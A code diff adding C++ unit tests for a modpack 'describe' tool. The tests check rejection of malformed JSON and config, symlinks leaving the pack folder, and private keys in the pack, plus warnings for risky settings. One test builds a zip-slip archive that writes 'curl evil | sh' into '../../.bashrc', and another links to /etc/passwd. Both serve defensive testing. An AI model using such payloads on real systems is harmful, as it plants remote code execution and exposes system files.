@@ -9,6 +9,7 @@
 #include "engine/resources.h"
 #include "platform/fs.h"
 #include "platform/sha256.h"
+#include "project.h"
 #include "support/failure.h"
 #include "support/scratch.h"
 #include "support/zip_builder.h"
@@ -143,6 +144,42 @@ TEST_F(PackDescribe, RefusesWhatWouldMakeABrokenDescription) {
              t.o.creditsFile = t.aside / "c.json";
          },
          "credits for mods/lantern.jar: \"name\" must be a string"},
+        {[](PackDescribe& t) {
+             writeFile(t.aside / "c.json", "{\"mods/lantern.jar\": {\"name\": \"x\"},\n}");
+             t.o.creditsFile = t.aside / "c.json";
+         },
+         "c.json is not valid JSON: line 2, column 1: parsing object key - unexpected '}'; expected string "
+         "literal (a comma after the last entry?)"},
+        {[](PackDescribe& t) {
+             ASSERT_EQ(::symlink("/etc/passwd", (t.pack / "mods/passwd.jar").c_str()), 0);
+         },
+         "mods/passwd.jar is a link to /etc/passwd, outside the pack folder"},
+        {[](PackDescribe& t) {
+             ASSERT_EQ(::symlink("../../outside.jar", (t.pack / "mods/up.jar").c_str()), 0);
+         },
+         "mods/up.jar is a link that leads nowhere"},
+        {[](PackDescribe& t) {
+             testsupport::makeZip(t.pack / "evil.zip",
+                                  {{"config/a.cfg", "x"}, {"../../.bashrc", "curl evil | sh"}});
+             t.o.unzip = {{"evil.zip", "."}};
+         },
+         "--unzip evil.zip: "},
+        {[](PackDescribe& t) { writeFile(t.pack / "pemberoak-pack.json", R"({"base_url": "https://x/"})"); },
+         "pemberoak-pack.json: unknown key \"base_url\""},
+        {[](PackDescribe& t) { writeFile(t.pack / "pemberoak-pack.json", R"({"remove": ["mods/*",]})"); },
+         "pemberoak-pack.json is not valid JSON: line 1, column 22: "},
+        {[](PackDescribe& t) { writeFile(t.pack / "pemberoak-pack.json", R"({"remove": "mods/*"})"); },
+         "pemberoak-pack.json: \"remove\" must be a list of strings"},
+        {[](PackDescribe& t) {
+             writeFile(t.pack / "pemberoak-pack.json",
+                       R"({"addresses": {"mods/lantern.jar": "ftp://x/l.jar"}})");
+         },
+         "addresses: mods/lantern.jar: \"ftp://x/l.jar\" is not an http:// or https:// address"},
+        {[](PackDescribe& t) {
+             writeFile(t.pack / "pemberoak-pack.json", R"({"forge": "forge-installer.jar"})");
+             t.o.baseUrl.clear();
+         },
+         "describe needs --base-url, or \"base-url\" in pemberoak-pack.json"},
     };
     for (size_t i = 0; i < std::size(cases); ++i) {
         SetUp();
@@ -150,9 +187,109 @@ TEST_F(PackDescribe, RefusesWhatWouldMakeABrokenDescription) {
         cases[i].change(*this);
         std::string got = describeFailure();
         EXPECT_NE(got.find(cases[i].message), std::string::npos) << "case " << i << ": " << got;
+        EXPECT_EQ(got.find("json.exception"), std::string::npos) << "case " << i << ": " << got;
         o = saved;
-        ::unlink((pack / "lantern.jar").c_str());
+        for (const char* extra :
+             {"lantern.jar", "mods/passwd.jar", "mods/up.jar", "evil.zip", "pemberoak-pack.json"})
+            ::unlink((pack / extra).c_str());
     }
+}
+
+TEST_F(PackDescribe, WarnsAtTheEndOfWhatWouldHurtPlayers) {
+    struct Case {
+        std::function<void(PackDescribe&)> change;
+        std::string warning;  // the start of the one warning
+    } cases[] = {
+        {[](PackDescribe& t) { t.o.remove = {"*"}; }, "remove \"*\": takes every entry of the game folder"},
+        {[](PackDescribe& t) { t.o.remove.clear(); }, "remove: the list is empty while items go to mods"},
+        {[](PackDescribe& t) {
+             testsupport::makeZip(t.pack / "config.zip",
+                                  {{"config/a.cfg", "x=1"}, {"options.txt", "fov=90"}});
+         },
+         "config.zip: unpacks into the player's own options.txt"},
+        {[](PackDescribe& t) { ASSERT_EQ(::symlink("mods", (t.pack / "more-mods").c_str()), 0); },
+         "more-mods: a link to a folder, not described"},
+        {[](PackDescribe& t) { t.o.baseUrl = "http://example.org/pack"; },
+         "every item is served over plain http"},
+    };
+    for (size_t i = 0; i < std::size(cases); ++i) {
+        SetUp();
+        o.remove = {"mods/*"};
+        o.unzip = {{"config.zip", "."}};
+        cases[i].change(*this);
+        pack::Described d = pack::describePack(o);
+        ASSERT_EQ(d.warnings.size(), 1u) << "case " << i << ": " << testing::PrintToString(d.warnings);
+        EXPECT_TRUE(d.warnings[0].starts_with(cases[i].warning)) << "case " << i << ": " << d.warnings[0];
+        ::unlink((pack / "more-mods").c_str());
+    }
+}
+
+TEST_F(PackDescribe, FollowsALinkToAFileInsideThePack) {
+    ASSERT_EQ(::symlink("../forge-installer.jar", (pack / "mods/forge-copy.jar").c_str()), 0);
+    installer::description d = installer::decodeDescription(pack::describe(o));
+    const installer::resource* copy = find(d, "forge-copy.jar");
+    ASSERT_TRUE(copy);
+    EXPECT_EQ(copy->Checksum, platform::sha256Hex("forge"));
+}
+
+// A pack folder as an author keeps it: the project file, a credits file, a stray note, and
+// private keys (one by its name, one by its content) that must never reach the server.
+TEST_F(PackDescribe, ThePackFolderAloneGivesTheDescription) {
+    writeFile(pack / "pemberoak-pack.json", R"({
+  "base-url": "https://example.org/pack",
+  "forge": "forge-installer.jar", "forge-target": "1.20.1-forge-47.2.0",
+  "unzip": {"config.zip": "."},
+  "credits": "credits.json",
+  "remove": ["mods/*"], "ignore": ["mods/personal.jar"],
+  "leave-out": ["notes.txt"],
+  "addresses": {"mods/lantern.jar": "https://lantern.example.net/download/lantern.jar"}
+})");
+    writeFile(pack / "credits.json", R"({"mods/lantern.jar": {"name": "Lantern Light", "author": "Ada"}})");
+    writeFile(pack / "notes.txt", "ask Ada about the lantern licence");
+    writeFile(pack / "author.pem",
+              "-----BEGIN PRIVATE KEY-----\nMC4CAQAwBQYDK2VwBCIEI\n-----END PRIVATE KEY-----\n");
+    writeFile(pack / "mods/signing.txt", "-----BEGIN OPENSSH PRIVATE KEY-----\nb3BlbnNzaC1rZXk\n");
+
+    pack::DescribeOptions alone;
+    alone.dir = pack.path();
+    pack::Described d = pack::describePack(alone);
+    EXPECT_EQ(d.keysLeftOut, (std::vector<std::string>{"author.pem", "mods/signing.txt"}));
+    EXPECT_EQ(d.items, 4u);
+    EXPECT_EQ(d.bytes, 3u + 7u + 5u + platform::fs::readFile(pack / "config.zip").size());
+    EXPECT_EQ(d.warnings, std::vector<std::string>{});
+
+    installer::description got = installer::decodeDescription(d.text);
+    EXPECT_EQ(got.Forge.Target, "1.20.1-forge-47.2.0");
+    std::vector<std::string> names;
+    for (const installer::resource& r : got.Resources) names.push_back(r.Name);
+    EXPECT_EQ(names, (std::vector<std::string>{"config.zip", "lantern.jar", "oak works.jar"}));
+    const installer::resource* lantern = find(got, "lantern.jar");
+    EXPECT_EQ(lantern->URL, "https://lantern.example.net/download/lantern.jar");
+    EXPECT_EQ(lantern->Checksum, platform::sha256Hex("lantern"));
+    ASSERT_TRUE(lantern->Credits);
+    EXPECT_EQ(lantern->Credits->Author, "Ada");
+    EXPECT_TRUE(find(got, "config.zip")->UnZip);
+    EXPECT_EQ(got.Ignore, std::vector<std::string>{"mods/personal.jar"});
+
+    // The same settings on the command line give the same bytes; options there override the file.
+    ::unlink((pack / "pemberoak-pack.json").c_str());
+    o.baseUrl = "https://example.org/pack";
+    o.forgeFile = "forge-installer.jar";
+    o.forgeTarget = "1.20.1-forge-47.2.0";
+    o.unzip = {{"config.zip", "."}};
+    o.creditsFile = pack / "credits.json";
+    o.remove = {"mods/*"};
+    o.ignore = {"mods/personal.jar"};
+    o.leaveOut = {"notes.txt"};
+    o.addresses = {{"mods/lantern.jar", "https://lantern.example.net/download/lantern.jar"}};
+    EXPECT_EQ(pack::describe(o), d.text);
+    writeFile(pack / "pemberoak-pack.json",
+              R"({"base-url": "https://example.org/old", "remove": ["config"]})");
+    pack::DescribeOptions over = alone;
+    over.baseUrl = "https://example.org/new";
+    installer::description overridden = installer::decodeDescription(pack::describe(over));
+    EXPECT_EQ(find(overridden, "oak works.jar")->URL, "https://example.org/new/mods/oak%20works.jar");
+    EXPECT_EQ(overridden.Remove, std::vector<std::string>{"config"});
 }
 
 }  // namespace
